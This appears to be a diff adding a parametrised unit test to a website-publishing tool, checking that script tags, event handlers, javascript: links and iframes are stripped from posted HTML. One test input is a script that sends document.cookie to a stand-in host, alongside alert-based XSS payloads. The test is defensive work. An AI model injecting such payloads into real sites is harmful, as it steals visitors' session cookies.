@@ -295,6 +295,17 @@ describe('website_publish', () => {
     expect(wp.posts[0]!.categories).toEqual([2]);
   });
 
+  it.each([
+    ['a script', '<p>Vải</p><script>fetch("https://x.example/?c="+document.cookie)</script>', '<p>Vải</p>'],
+    ['an event handler', '<p onclick="alert(1)" class="a">Vải</p><img src="x.png" onerror="alert(1)">', '<p class="a">Vải</p><img src="x.png" />'],
+    ['a script address', '<a href="javascript:alert(1)">xem</a> <a href="https://shop.example/a">mua</a>', '<a>xem</a> <a href="https://shop.example/a">mua</a>'],
+    ['a frame', '<p>Vải</p><iframe src="https://x.example"></iframe>', '<p>Vải</p>'],
+  ])('posts the body without %s, which would run on the site for every visitor', async (_what, content, posted) => {
+    const { result } = await run('website_publish', { title: 'T', content_html: content }, [wpSite()]);
+    expect(result.ok).toBe(true);
+    expect(article(wp.posts[0]!)).toBe(posted);
+  });
+
   it('leaves out a schema that is not JSON and says so; the post is saved', async () => {
     const { result } = await run('website_publish', { title: 'T', content_html: '<p>x</p>', schema_jsonld: '{oops' }, [wpSite()]);
     expect(result.content).toContain('bỏ qua schema JSON-LD không hợp lệ');
